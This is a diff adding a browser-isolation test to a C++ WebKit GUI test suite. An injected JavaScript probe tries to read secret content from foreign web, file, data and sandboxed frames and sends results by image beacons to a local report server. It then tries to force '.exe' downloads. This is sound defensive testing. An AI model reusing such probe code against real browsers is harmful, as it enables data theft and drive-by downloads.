@@ -16,6 +16,7 @@
 #include <libsoup/soup.h>
 #include <webkit2/webkit2.h>
 
+#include <algorithm>
 #include <array>
 #include <fstream>
 #include <functional>
@@ -111,6 +112,12 @@ private:
 std::map<std::u16string, std::string>& Pages() {
     static std::map<std::u16string, std::string> pages;
     return pages;
+}
+
+// Every request text that reached the content protocol.
+std::vector<std::u16string>& Served() {
+    static std::vector<std::u16string> served;
+    return served;
 }
 
 class TGuiMainForm : public Shared::TGlobalMainForm {
@@ -294,6 +301,7 @@ protected:
         Protocol->SetProtocol(u"qmp");
         Protocol->SetOnRequestStream([](Shared::TInternetProtocol&, std::u16string_view request,
                                         std::unique_ptr<Shared::TStream>& stream) {
+            Served().emplace_back(request);
             std::u16string path(request);
             path = u"qmp:" + path.substr(0, path.find_first_of(u"?#"));
             HandlerThreads().insert(std::this_thread::get_id());
@@ -1142,6 +1150,227 @@ TEST_F(BrowserFormGuiTest, FrameNavigationsPassTheHookToo) {
                MainForm.Downloads.back() == u"qmp://site/files/in-frame.zip";
     }));
     EXPECT_STREQ(webkit_web_view_get_uri(Form->WebBrowser()), "qmp://site/index.html");
+}
+
+// Tries every way a document has to read the publication, and reports each outcome as
+// "ctx=CTX&t=WHAT&v=RESULT" to the report server at base. Then a stranger tries to make the
+// publication download or start something.
+std::string ProbeScript(const std::string& base, const std::string& ctx) {
+    return "<script>(function(){var B='" + base + "r?ctx=" + ctx + "&', Q='?ctx=" + ctx +
+           "';"
+           "function rep(t,v){new Image().src=B+'t='+t+'&v='+encodeURIComponent(v);}"
+           "function ev(el,go){return new Promise(function(res){el.onload=function(){res('load')};"
+           "el.onerror=function(){res('error')};go(el);setTimeout(function(){res('timeout')},"
+           "8000);});}"
+           "try{var x=new XMLHttpRequest();x.open('GET','qmp://site/secret.txt'+Q,false);x.send();"
+           "rep('xhr',x.status+' '+x.responseText);}catch(e){rep('xhr','threw');}"
+           "var p=[];"
+           "p.push(fetch('qmp://site/secret.txt'+Q).then(function(r){return r.text()}).then("
+           "function(t){rep('fetch',t)},function(){rep('fetch','failed')}));"
+           "p.push(fetch('qmp://site/secret.txt'+Q+'&blob').then(function(r){return r.blob()})"
+           ".then(function(b){return fetch(URL.createObjectURL(b))}).then(function(r){return "
+           "r.text()}).then(function(t){rep('blob',t)},function(){rep('blob','failed')}));"
+           "p.push(ev(new Image(),function(i){i.src='qmp://site/pic.gif'+Q}).then(function(r){"
+           "rep('img',r)}));"
+           "p.push(ev(document.createElement('script'),function(e){e.src='qmp://site/leak.js'+Q;"
+           "document.head.appendChild(e)}).then(function(r){rep('script',r+' '+window.leak)}));"
+           "p.push(ev(document.createElement('link'),function(e){e.rel='stylesheet';"
+           "e.href='qmp://site/style.css'+Q;document.head.appendChild(e)}).then(function(r){"
+           "rep('css',r)}));"
+           "var d=document.createElement('div');d.style.background='url(qmp://site/pic.gif'+Q+"
+           "'&css)';d.textContent='x';document.documentElement.appendChild(d);"
+           "var f=document.createElement('iframe');f.src='qmp://site/secret.txt'+Q+'&frame';"
+           "document.documentElement.appendChild(f);"
+           "var v=document.createElement('video');v.src='qmp://site/pic.gif'+Q+'&video';"
+           "document.documentElement.appendChild(v);"
+           "rep('bridge',window.external&&typeof window.external.appIsRuntime=='function'?"
+           "String(window.external.appIsRuntime()):'none');"
+           "Promise.all(p).then(function(){rep('done','1');"
+           "if(location.protocol=='qmp:')return;"
+           "try{window.open('qmp://site/files/'+'" +
+           ctx +
+           "'+'-popup.zip')}catch(e){}"
+           "try{top.location='qmp://site/files/'+'" +
+           ctx +
+           "'+'-top.exe'}catch(e){}"
+           "try{location.href='qmp://site/files/'+'" +
+           ctx +
+           "'+'-self.exe'}catch(e){}"
+           "rep('nav','tried');});})();</script>";
+}
+
+std::string ProbePage(const std::string& base, const std::string& ctx) {
+    return "<html><head></head><body>" + ProbeScript(base, ctx) + "</body></html>";
+}
+
+struct TProbeServer {
+    SoupServer* Server = nullptr;
+    std::string Base;
+    // ctx -> what -> outcome
+    std::map<std::string, std::map<std::string, std::string>> Reports;
+
+    TProbeServer() {
+        Server = soup_server_new(nullptr, nullptr);
+        soup_server_add_handler(
+            Server, nullptr,
+            +[](SoupServer*, SoupServerMessage* message, const char* path, GHashTable* query,
+                gpointer data) {
+                auto* self = static_cast<TProbeServer*>(data);
+                auto value = [&](const char* key) {
+                    const char* v =
+                        query ? static_cast<const char*>(g_hash_table_lookup(query, key)) : nullptr;
+                    return std::string(v ? v : "");
+                };
+                if (std::string_view(path) == "/redirect") {
+                    soup_server_message_set_redirect(message, SOUP_STATUS_FOUND,
+                                                     "qmp://site/files/redirected.exe");
+                    return;
+                }
+                if (std::string_view(path) == "/r") {
+                    self->Reports[value("ctx")][value("t")] = value("v");
+                    soup_server_message_set_status(message, SOUP_STATUS_NO_CONTENT, nullptr);
+                    return;
+                }
+                const std::string page = ProbePage(self->Base, value("ctx"));
+                soup_server_message_set_response(message, "text/html", SOUP_MEMORY_COPY,
+                                                 page.data(), page.size());
+                soup_server_message_set_status(message, SOUP_STATUS_OK, nullptr);
+            },
+            this, nullptr);
+        soup_server_listen_local(Server, 0, SOUP_SERVER_LISTEN_IPV4_ONLY, nullptr);
+        GSList* uris = soup_server_get_uris(Server);
+        gchar* base = g_uri_to_string(static_cast<GUri*>(uris->data));
+        Base = base;
+        g_free(base);
+        g_slist_free_full(uris, reinterpret_cast<GDestroyNotify>(g_uri_unref));
+    }
+    ~TProbeServer() { g_object_unref(Server); }
+
+    bool Finished(const std::string& ctx, bool stranger) {
+        const auto found = Reports.find(ctx);
+        return found != Reports.end() && found->second.count("done") &&
+               (!stranger || found->second.count("nav"));
+    }
+};
+
+TEST_F(BrowserFormGuiTest, OnlyThePublicationsOwnDocumentsReadItsContent) {
+    Pages()[u"qmp://site/secret.txt"] = "SECRET-BYTES";
+    Pages()[u"qmp://site/leak.js"] = "window.leak = 'SECRET-JS';";
+    Pages()[u"qmp://site/pic.gif"] = std::string(
+        "GIF89a\x01\x00\x01\x00\x80\x00\x00\x00\x00\x00\xff\xff\xff!\xf9\x04\x01\x00\x00\x00\x00,"
+        "\x00\x00\x00\x00\x01\x00\x01\x00\x00\x02\x02\x44\x01\x00;",
+        43);
+    TProbeServer probe;
+    const std::string& base = probe.Base;
+    for (const char* ctx : {"pubframe", "pubpopup"}) {
+        Pages()[Utf8ToUtf16(std::string("qmp://site/probe-") + ctx + ".html")] =
+            ProbePage(base, ctx);
+    }
+    Served().clear();
+
+    // A web page in the main view, then a file: page.
+    Load(Utf8ToUtf16(base + "probe?ctx=httptop"));
+    ASSERT_TRUE(WaitFor([&] { return probe.Finished("httptop", true); }));
+    Testing::TTempDir folder("qm-trust");
+    const std::string file = (folder.Path() / "probe.html").string();
+    {
+        std::ofstream out(file);
+        out << ProbePage(base, "file");
+    }
+    gchar* fileUri = g_filename_to_uri(file.c_str(), nullptr, nullptr);
+    Load(Utf8ToUtf16(fileUri));
+    g_free(fileUri);
+    ASSERT_TRUE(WaitFor([&] { return probe.Finished("file", true); }));
+
+    // A publication page with its own probe, a frame and a window of its own, and strangers in
+    // it: a web frame, a web server redirecting a frame to the publication, a data: frame, a
+    // sandboxed srcdoc frame and a web window.
+    std::string srcdoc;
+    for (const char c : ProbeScript(base, "srcdoc")) {
+        srcdoc += c == '"'   ? std::string("&quot;")
+                  : c == '&' ? std::string("&amp;")
+                             : std::string(1, c);
+    }
+    gchar* dataFrame = g_uri_escape_string(ProbePage(base, "data").c_str(), nullptr, FALSE);
+    std::string host = "<html><head></head><body>" + ProbeScript(base, "pub");
+    host += "<iframe src=\"probe-pubframe.html\"></iframe>";
+    host += "<iframe src=\"" + base + "probe?ctx=httpframe\"></iframe>";
+    host += "<iframe src=\"" + base + "redirect\"></iframe>";
+    host += "<iframe src=\"data:text/html," + std::string(dataFrame) + "\"></iframe>";
+    host += "<iframe sandbox=\"allow-scripts\" srcdoc=\"" + srcdoc + "\"></iframe>";
+    host += "<script>window.open('probe-pubpopup.html');";
+    host += "window.open('" + base + "probe?ctx=popup');</script></body></html>";
+    Pages()[u"qmp://site/host.html"] = host;
+    g_free(dataFrame);
+    Load(u"qmp://site/host.html");
+    const char* const strangers[] = {"httptop", "file", "popup", "httpframe", "data", "srcdoc"};
+    const char* const own[] = {"pub", "pubframe", "pubpopup"};
+    auto unfinished = [&] {
+        std::string missing;
+        for (const char* ctx : strangers) {
+            missing += probe.Finished(ctx, true) ? "" : std::string(ctx) + " ";
+        }
+        for (const char* ctx : own) {
+            missing += probe.Finished(ctx, false) ? "" : std::string(ctx) + " ";
+        }
+        return missing;
+    };
+    ASSERT_TRUE(WaitFor([&] { return unfinished().empty(); })) << "no report from " << unfinished();
+    // The publication's own navigation still reaches the download hook; the strangers' tried
+    // before it.
+    Eval("location.href = 'files/own.zip'; 0");
+    ASSERT_TRUE(WaitFor([&] {
+        return !MainForm.Downloads.empty() &&
+               MainForm.Downloads.back() == u"qmp://site/files/own.zip";
+    }));
+
+    for (const char* ctx : strangers) {
+        auto& r = probe.Reports[ctx];
+        EXPECT_EQ(r["xhr"].find("SECRET"), std::string::npos) << ctx << " " << r["xhr"];
+        EXPECT_EQ(r["fetch"], "failed") << ctx;
+        EXPECT_EQ(r["blob"], "failed") << ctx;
+        EXPECT_EQ(r["img"], "error") << ctx;
+        EXPECT_EQ(r["script"], "error undefined") << ctx;
+        EXPECT_EQ(r["css"], "error") << ctx;
+        EXPECT_EQ(r["bridge"], "none") << ctx;
+        for (const auto& request : Served()) {
+            EXPECT_EQ(request.find(Utf8ToUtf16(std::string("ctx=") + ctx)), std::u16string::npos)
+                << Utf16ToUtf8(request);
+        }
+        for (const auto& url : MainForm.Downloads) {
+            EXPECT_EQ(url.find(Utf8ToUtf16(std::string("/") + ctx + "-")), std::u16string::npos)
+                << Utf16ToUtf8(url);
+        }
+    }
+    // A web server's redirection is no document of the publication either.
+    for (const auto& url : MainForm.Downloads) {
+        EXPECT_EQ(url.find(u"redirected"), std::u16string::npos);
+    }
+    for (const auto& request : Served()) {
+        EXPECT_EQ(request.find(u"redirected"), std::u16string::npos);
+    }
+    for (const char* ctx : own) {
+        auto& r = probe.Reports[ctx];
+        EXPECT_EQ(r["xhr"], "200 SECRET-BYTES") << ctx;
+        EXPECT_EQ(r["fetch"], "SECRET-BYTES") << ctx;
+        EXPECT_EQ(r["blob"], "SECRET-BYTES") << ctx;
+        EXPECT_EQ(r["img"], "load") << ctx;
+        EXPECT_EQ(r["script"], "load SECRET-JS") << ctx;
+        EXPECT_EQ(r["css"], "load") << ctx;
+        EXPECT_EQ(r["bridge"], "1") << ctx;
+        for (const char* what : {"&css", "&frame"}) {
+            const std::u16string expected = Utf8ToUtf16(std::string("ctx=") + ctx + what);
+            EXPECT_TRUE(std::any_of(Served().begin(), Served().end(),
+                                    [&](const auto& request) {
+                                        return request.find(expected) != std::u16string::npos;
+                                    }))
+                << ctx << what;
+        }
+    }
+    for (const char* name : {"secret.txt", "leak.js", "pic.gif", "host.html", "probe-pubframe.html",
+                             "probe-pubpopup.html"}) {
+        Pages().erase(Utf8ToUtf16(std::string("qmp://site/") + name));
+    }
 }
 
 TEST_F(BrowserFormGuiTest, LoadFinishedIsReported) {
